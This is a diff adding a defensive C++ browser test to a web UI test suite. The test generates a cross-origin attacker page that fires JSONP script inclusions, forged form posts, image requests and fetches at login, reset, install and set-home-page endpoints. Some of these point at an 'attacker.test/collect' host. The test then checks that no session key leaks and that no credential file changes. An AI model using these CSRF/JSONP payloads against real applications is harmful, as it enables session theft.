@@ -16,12 +16,15 @@
 #include <boost/asio/ip/tcp.hpp>
 #include <boost/beast/core.hpp>
 #include <boost/beast/http.hpp>
+#include <boost/filesystem.hpp>
 #include <gtest/gtest.h>
 
 #include <algorithm>
 #include <map>
-#include <sstream>
 #include <memory>
+#include <regex>
+#include <set>
+#include <sstream>
 #include <string>
 #include <vector>
 
@@ -356,6 +359,166 @@ TEST_F(WebUiBrowserPlantedFaultTest, ADeviceListWhoseCallsNeverRunShowsNothing)
     const DiscoverTexts texts = discoverTexts();
     EXPECT_EQ(texts.history, "");
     EXPECT_EQ(texts.homePage, "");
+}
+
+
+// The binding through which a page reports to the test what its script saw.
+const char* const reportBinding = "reportToTheTest";
+
+// Every certificate and key file under dir (also one set aside, such as
+// "<name>.crt-reset-<time>"), by path, with its bytes.
+std::map<std::string, std::string> credentialFiles(const std::string& dir)
+{
+    namespace fs = boost::filesystem;
+    const std::regex credential(R"(.*\.(crt|key|pem)(-.*)?)");
+    std::map<std::string, std::string> files;
+    for (fs::recursive_directory_iterator entry(dir), end; entry != end; ++entry)
+        if (fs::is_regular_file(entry->path()) && std::regex_match(entry->path().filename().string(), credential))
+            files[entry->path().string()] = readFile(entry->path().string());
+    return files;
+}
+
+// The commands a page of another origin can make the browser send, each
+// with the way it is sent: script elements whose callbacks report what they
+// are given, images, forms posted into frames, and fetches that try to read
+// the answer. The page's promise `attackDone` settles when all have ended.
+std::string attackerPage()
+{
+    const std::string self = "http://self";
+    const std::string collect = "http%3A%2F%2F" + std::string(WebUiEmbedding::attackerHost) + "%2Fcollect";
+    // Each callback reports "<its name> <its arguments>".
+    const std::vector<std::pair<std::string, std::string>> scripts = {
+        {"login", "/login/execute?email=guest&password=x&callback=login"},
+        {"", "/login/execute?email=guest&password=x"},
+        {"check_for_update_jsonp", "/check_for_update_jsonp?host=lan-device&currentVersion=1&callback="},
+        {"history_read_jsonp", "/history_read_jsonp?callback="},
+        {"log_jsonp", "/log_jsonp?string=other&level=info&callback="},
+        {"poll_update_status_jsonp", "/poll_update_status_jsonp?host=lan-device&callback="},
+        {"read_active_user_jsonp", "/read_active_user_jsonp?callback="},
+        {"read_homepage_jsonp", "/read_homepage_jsonp?callback="},
+        {"read_user_settings_jsonp", "/read_user_settings_jsonp?callback="},
+        {"set_lang_jsonp", "/set_lang_jsonp?lang=en&callback="},
+        {"show_template", "/show_template?name=set_home_page_jsonp.tpt&callback="},
+    };
+    const std::vector<std::string> images = {"/reset?email=guest%40zarvo.invalid", "/install_html_dd?host=lan-device",
+                                             "/set_home_page?url=" + collect,
+                                             "/login/execute?email=guest&password=x&callback=login"};
+    // Action and fields of each posted form.
+    const std::vector<std::pair<std::string, std::string>> forms = {
+        {"/login/execute", "email=guest password=x callback=posted_login"},
+        {"/login/execute", "email=guest password=x"},
+        {"/reset", "email=guest@zarvo.invalid"},
+        {"/install_html_dd", "host=lan-device"},
+        {"/set_home_page", "url=http://attacker.test/collect"},
+    };
+    const std::vector<std::string> fetched = {"/login/execute?email=guest&password=x",
+                                              "/login/execute?email=guest&password=x&callback=fetched_login",
+                                              "/read_homepage_jsonp?callback=fetched_homepage"};
+
+    std::ostringstream page;
+    page << "<!DOCTYPE html><html><head><title>Another origin</title><script>\n"
+         << "function reporter(name) { return function () { " << reportBinding
+         << "(name + ' ' + JSON.stringify(Array.prototype.slice.call(arguments))); }; }\n"
+         << "['posted_login', 'fetched_login', 'fetched_homepage']"
+            ".forEach(function (name) { window[name] = reporter(name); });\n"
+         << "var ended = [];\n";
+    for (const auto& script : scripts)
+        if (!script.first.empty())
+            page << "window." << script.first << " = reporter('" << script.first << "');\n";
+    page << "</script>\n";
+    for (const auto& script : scripts) {
+        const bool namedAfterIt = !script.second.empty() && script.second.back() == '=';
+        page << "<script src=\"" << self << script.second << (namedAfterIt ? script.first : "") << "\"></script>\n";
+    }
+    page << "</head><body>\n";
+    for (const std::string& image : images)
+        page << "<img src=\"" << self << image << "\">\n";
+    for (size_t index = 0; index < forms.size(); ++index) {
+        page << "<iframe name=\"sink" << index << "\"></iframe><form id=\"form" << index
+             << "\" method=\"post\" target=\"sink" << index << "\" action=\"" << self << forms[index].first << "\">";
+        std::istringstream fields(forms[index].second);
+        for (std::string field; fields >> field;) {
+            const size_t equals = field.find('=');
+            page << "<input name=\"" << field.substr(0, equals) << "\" value=\"" << field.substr(equals + 1) << "\">";
+        }
+        page << "</form>\n";
+    }
+    page << "<script>\n"
+         << "for (var index = 0; index < " << forms.size() << "; ++index) {\n"
+         << "  var form = document.getElementById('form' + index);\n"
+         << "  ended.push(new Promise(function (done) { document.getElementsByName(form.target)[0].onload = done; }));\n"
+         << "  form.submit();\n"
+         << "}\n";
+    for (const std::string& url : fetched)
+        page << "ended.push(fetch('" << self << url << "').then(function (answer) { return answer.text(); })"
+             << ".then(function (text) { " << reportBinding << "('fetch read ' + text); }, function () {}));\n"
+             << "ended.push(fetch('" << self << url << "', {mode: 'no-cors'}).catch(function () {}));\n";
+    page << "ended.push(fetch('" << self << "/login/execute', {method: 'POST', mode: 'no-cors', headers: "
+         << "{'Content-Type': 'application/x-www-form-urlencoded'}, body: 'email=guest&password=x&callback=login'})"
+         << ".catch(function () {}));\n"
+         << "window.attackDone = Promise.all(ended);\n"
+         << "</script></body></html>\n";
+    return page.str();
+}
+
+// A page of another origin sends every command that a page can make a
+// browser send, and the session key reaches it by no way: no callback, no
+// answer it can read, no request to its server (URL, Referer, headers), not
+// after the application shows the home page that page set, nor after a
+// logout it asked to lead to it. No certificate or key file changes. The
+// harmless answers reach its callbacks, so the browser still runs them.
+TEST_F(WebUiBrowserTest, APageOfAnotherOriginGetsNoSessionKeyAndChangesNoCredential)
+{
+    const std::string attacker = "http://" + std::string(WebUiEmbedding::attackerHost);
+    ASSERT_TRUE(browser_.addBinding(reportBinding));
+    embedding_->setAttackerPage("/attack", "text/html", attackerPage());
+    embedding_->setAttackerPage("/collect", "text/html", "<p>collected</p>");
+    embedding_->setAttackerPage(
+        "/leave", "text/html",
+        "<script>location.replace('http://self/logout?url=" + attacker + "/collect');</script>");
+    const std::map<std::string, std::string> credentialsBefore = credentialFiles(home_.path());
+    ASSERT_FALSE(credentialsBefore.empty()) << "no certificate or key file under " << home_.path();
+    // The login that the page makes may give the session another key.
+    std::set<std::string> keys = {sessionKey()};
+
+    const HeadlessBrowser::PageLoad attack = browser_.load(attacker + "/attack");
+    ASSERT_EQ(attack.failure, "");
+    ASSERT_TRUE(browser_.evaluate("window.attackDone.then(function () { return true; })").asBool());
+    keys.insert(sessionKey());
+    // The application shows the home page that the other origin set.
+    const HeadlessBrowser::PageLoad homePage = browser_.load("http://self/show_home_page", attacker + "/collect");
+    EXPECT_EQ(homePage.failure, "");
+    keys.insert(sessionKey());
+    // Here http is the web UI's own scheme (the embedding's), so the logout
+    // may lead to any http page: it does, without the key.
+    const HeadlessBrowser::PageLoad logout = browser_.load(attacker + "/leave", attacker + "/collect");
+    EXPECT_EQ(logout.failure, "");
+
+    std::vector<std::string> reached;
+    for (const auto& call : browser_.bindingCalls())
+        reached.push_back("a call of " + call.first + ": " + call.second);
+    for (const WebUiEmbedding::Request& request : embedding_->attackerRequests()) {
+        reached.push_back("a request for " + request.url);
+        for (const auto& header : request.headers)
+            reached.push_back("a request's " + header.first + ": " + header.second);
+    }
+    for (const std::string& url : {attack.finalUrl, homePage.finalUrl, logout.finalUrl})
+        reached.push_back("a page at " + url);
+    for (const std::string& key : keys) {
+        ASSERT_GE(key.size(), 16u) << "the session has no key to look for";
+        for (const std::string& what : reached)
+            EXPECT_EQ(what.find(key), std::string::npos) << "the session key reached the other origin in " << what;
+    }
+    // The controls: the browser ran the harmless answers' callbacks, and
+    // the login's, whose answer would have carried the key.
+    const std::string calls = joined(reached);
+    EXPECT_NE(calls.find("a call of " + std::string(reportBinding) + ": read_homepage_jsonp [{\"homepage\":"),
+              std::string::npos)
+        << calls;
+    EXPECT_NE(calls.find("a call of " + std::string(reportBinding) + ": login [{"), std::string::npos) << calls;
+    EXPECT_EQ(calls.find("fetch read"), std::string::npos) << calls;
+
+    EXPECT_EQ(credentialFiles(home_.path()), credentialsBefore);
 }
 
 } // namespace
